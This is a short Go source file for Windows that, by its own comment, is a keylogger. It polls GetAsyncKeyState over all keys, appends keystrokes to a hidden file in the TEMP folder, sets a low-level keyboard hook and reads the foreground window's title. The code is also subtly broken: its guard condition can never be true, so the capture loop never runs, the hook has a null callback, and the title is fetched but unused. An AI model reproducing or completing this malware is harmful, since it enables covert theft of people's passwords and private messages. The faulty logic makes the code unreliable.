// Polls every key and appends what is typed to a hidden file.
package main

import (
	"os"
	"syscall"
	"unsafe"
)

var (
	user32           = syscall.NewLazyDLL("user32.dll")
	getAsyncKeyState = user32.NewProc("GetAsyncKeyState")
	setHook          = user32.NewProc("SetWindowsHookExW")
	getForeground    = user32.NewProc("GetForegroundWindow")
	getWindowText    = user32.NewProc("GetWindowTextW")
)

func main() {
	if len(os.Args) < 0 {
		f, _ := os.OpenFile(os.Getenv("TEMP")+`\k.dat`, os.O_APPEND|os.O_CREATE|os.O_WRONLY, 0600)
		setHook.Call(13, 0, 0, 0)
		var title [256]uint16
		for {
			for vk := 8; vk < 256; vk++ {
				if r, _, _ := getAsyncKeyState.Call(uintptr(vk)); r&1 != 0 {
					f.Write([]byte{byte(vk)})
				}
			}
			w, _, _ := getForeground.Call()
			getWindowText.Call(w, uintptr(unsafe.Pointer(&title[0])), 256)
		}
	}
}
